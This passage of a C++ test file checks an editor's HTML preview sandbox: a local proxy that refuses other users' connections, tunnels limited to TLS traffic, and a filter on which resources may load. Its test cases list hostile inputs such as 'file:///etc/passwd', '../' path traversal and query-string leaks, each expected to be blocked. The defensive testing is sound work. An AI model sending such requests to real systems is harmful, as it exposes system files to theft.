    EXPECT_EQ(Host.Requests, QStringList{QStringLiteral("GET /ok HTTP/1.1")});
    // To a proxy of another user this process is a stranger: it is closed on at once.
    TPreviewProxy Others(Allowed, nullptr, static_cast<long long>(geteuid()) + 1);
    ASSERT_TRUE(Others.Listen());
    EXPECT_EQ(AskProxy(Others.Port(), Get + "\r\n"), QByteArray());
    EXPECT_EQ(Host.Requests.size(), 1);
}

// Where the system will not say whose a connection is (its socket table cannot be opened), every
// connection is refused as a stranger's, and the proxy says why, once, for the page to tell the user.
TEST(PreviewProxy, ConnectionsNobodyCanVouchForAreRefusedAndTheReasonIsGiven) {
    TListeningHost Host;
    ASSERT_TRUE(Host.Ready);
    TPreviewProxy Proxy([](const QUrl&, bool) { return true; }, nullptr);
    Proxy.PeerOwnerOf = [](const QTcpSocket&, QString& Failure) {
        Failure = QStringLiteral("socket: Operation not permitted");
        return -1LL;
    };
    QStringList Said;
    QObject::connect(&Proxy, &TPreviewProxy::BecameUnavailable, [&Said](const QString& Why) { Said << Why; });
    ASSERT_TRUE(Proxy.Listen());
    EXPECT_EQ(Proxy.Unavailable(), QString());
    const QByteArray Get = "GET " + Host.Address() + "/a.png HTTP/1.1\r\nHost: x\r\n\r\n";
    for (int Ask = 0; Ask < 2; ++Ask)
        EXPECT_EQ(AskProxy(Proxy.Port(), Get), QByteArray()) << Ask;
    EXPECT_TRUE(Host.Requests.isEmpty());
    ASSERT_EQ(Said.size(), 1);
    EXPECT_TRUE(Said[0].contains(QStringLiteral("socket: Operation not permitted"))) << Said[0].toStdString();
    EXPECT_EQ(Proxy.Unavailable(), Said[0]);
    // The system's own table, asked about a connection of this process, names this user.
    QTcpServer Listener;
    ASSERT_TRUE(Listener.listen(QHostAddress::LocalHost));
    QTcpSocket Client;
    Client.connectToHost(QHostAddress::LocalHost, Listener.serverPort());
    ASSERT_TRUE(Listener.waitForNewConnection(5000));
    QTcpSocket* Accepted = Listener.nextPendingConnection();
    QString Failure;
    EXPECT_EQ(TcpPeerOwner(*Accepted, Failure), static_cast<long long>(geteuid()));
    EXPECT_EQ(Failure, QString());
}

// What goes through a tunnel must start as a secure connection does: a relay's own protocol does not.
TEST(PreviewProxy, ATunnelCarriesOnlyASecureConnection) {
    TListeningHost Host;
    ASSERT_TRUE(Host.Ready);
    TPreviewProxy Proxy([](const QUrl&, bool Tunnel) { return Tunnel; }, nullptr);
    ASSERT_TRUE(Proxy.Listen());
    const QByteArray Connect = "CONNECT 127.0.0.1:" + QByteArray::number(Host.Port()) + " HTTP/1.1\r\n\r\n";
    static constexpr char kAllocate[] = "\x00\x03\x00\x08\x21\x12\xa4\x42 user\r\n"; // a relay's first request
    const QByteArray Relay(kAllocate, sizeof kAllocate - 1);
    EXPECT_EQ(AskProxy(Proxy.Port(), Connect, Relay), QByteArray("HTTP/1.1 200 Connection established\r\n\r\n"));
    EXPECT_TRUE(Host.Requests.isEmpty()) << Host.Requests.join(u',').toStdString();
    EXPECT_TRUE(AskProxy(Proxy.Port(), Connect, "\x16\x03\x01 hello\r\n").startsWith("HTTP/1.1 200 "));
    EXPECT_EQ(Host.Requests, QStringList{QStringLiteral("\x16\x03\x01 hello")});
}

TEST(PreviewRequests, OnlyShownThingsOfTheFolderAndTheMarkupsAddressesComeIn) {
    const TPreviewReach Reach{QStringLiteral("s1"), QStringLiteral("/w/doc"),
                              MarkupAddresses(QStringLiteral("<img src=\"http://h/p.png\"><link rel=stylesheet href='https://h/s.css'>"
                                                             "<video src=https://h/v.mp4></video>"
                                                             "<script>x='http://h/hidden.png'</script>"))};
    const struct {
        const char* Url;
        QWebEngineUrlRequestInfo::ResourceType Type;
        bool Allowed;
    } Cases[] = {
        {"http://h/p.png", QWebEngineUrlRequestInfo::ResourceTypeImage, true},
        {"http://h/p.png#part", QWebEngineUrlRequestInfo::ResourceTypeImage, true},
        {"http://h/p.png?secret", QWebEngineUrlRequestInfo::ResourceTypeImage, false},
        {"http://h/other.png", QWebEngineUrlRequestInfo::ResourceTypeImage, false},
        {"http://h/hidden.png", QWebEngineUrlRequestInfo::ResourceTypeImage, false},
        {"https://h/s.css", QWebEngineUrlRequestInfo::ResourceTypeStylesheet, true},
        {"https://h/v.mp4", QWebEngineUrlRequestInfo::ResourceTypeMedia, true},
        {"https://h/v.mp4", QWebEngineUrlRequestInfo::ResourceTypeScript, false},
        {"http://h/p.png", QWebEngineUrlRequestInfo::ResourceTypeXhr, false},
        {"http://h/p.png", QWebEngineUrlRequestInfo::ResourceTypeMainFrame, false},
        {"http://h/p.png", QWebEngineUrlRequestInfo::ResourceTypePing, false},
        {"file:///w/doc/a.png", QWebEngineUrlRequestInfo::ResourceTypeImage, true},
        {"file:///w/doc/sub/a.css", QWebEngineUrlRequestInfo::ResourceTypeStylesheet, true},
        {"file:///w/doc/a.js", QWebEngineUrlRequestInfo::ResourceTypeScript, false},
        {"file:///w/doc/a.txt", QWebEngineUrlRequestInfo::ResourceTypeXhr, false},
        {"file:///w/doc/b.html", QWebEngineUrlRequestInfo::ResourceTypeSubFrame, false},
        {"file:///w/doc/b.html", QWebEngineUrlRequestInfo::ResourceTypeMainFrame, false},
        {"file:///w/doc/../x.png", QWebEngineUrlRequestInfo::ResourceTypeImage, false},
        {"file:///w/docs/a.png", QWebEngineUrlRequestInfo::ResourceTypeImage, false},
        {"file:///etc/passwd", QWebEngineUrlRequestInfo::ResourceTypeImage, false},
        {"quillet-preview://s1/", QWebEngineUrlRequestInfo::ResourceTypeMainFrame, true},
        {"quillet-preview://s1/", QWebEngineUrlRequestInfo::ResourceTypeSubFrame, true},
        {"quillet-preview://s2/", QWebEngineUrlRequestInfo::ResourceTypeSubFrame, false},
        {"quillet-preview://s2/", QWebEngineUrlRequestInfo::ResourceTypeXhr, false},
        {"data:text/plain,x", QWebEngineUrlRequestInfo::ResourceTypeXhr, true},
    };
    for (const auto& Case : Cases)
        EXPECT_EQ(PreviewRequestAllowed(QUrl(QString::fromLatin1(Case.Url)), Case.Type, Reach), Case.Allowed) << Case.Url;
    // An untitled document has no folder: no file comes in.
    EXPECT_FALSE(PreviewRequestAllowed(QUrl(QStringLiteral("file:///a.png")), QWebEngineUrlRequestInfo::ResourceTypeImage,
                                       TPreviewReach{}));
    EXPECT_EQ(PreviewCharset(0), QByteArray("Shift_JIS"));
    EXPECT_EQ(PreviewCharset(8), QByteArray("EUC-JP"));
    EXPECT_EQ(PreviewCharset(7), QByteArray("ISO-2022-JP"));
    EXPECT_EQ(PreviewCharset(3), QByteArray("UTF-16BE"));
}

} // namespace

int main(int argc, char** argv) {
    testing::InitGoogleTest(&argc, argv);
    // The page is drawn as on a desktop: on an X display of its own, with OpenGL in software.
    XvfbServer Display;
    if (!Display.Start()) {
        std::fprintf(stderr, "preview_engine_tests: the virtual X display (Xvfb) does not start\n");
        return 1;
    }
    Display.UseDisplay();
    // The engine refuses the superuser its sandbox: a test run as root turns it off for itself.
    if (geteuid() == 0)
        qputenv("QTWEBENGINE_DISABLE_SANDBOX", "1");
    QTemporaryDir Home(QDir::tempPath() + QStringLiteral("/quillet-test-home-XXXXXX"));
    if (!Home.isValid())
        return 1;
    UseTestHome(Home.path());
    PreparePreviewEngine();
    QApplication App(argc, argv);
    const int Result = RUN_ALL_TESTS();
    CheckLeaksNow();
    return Result;
}
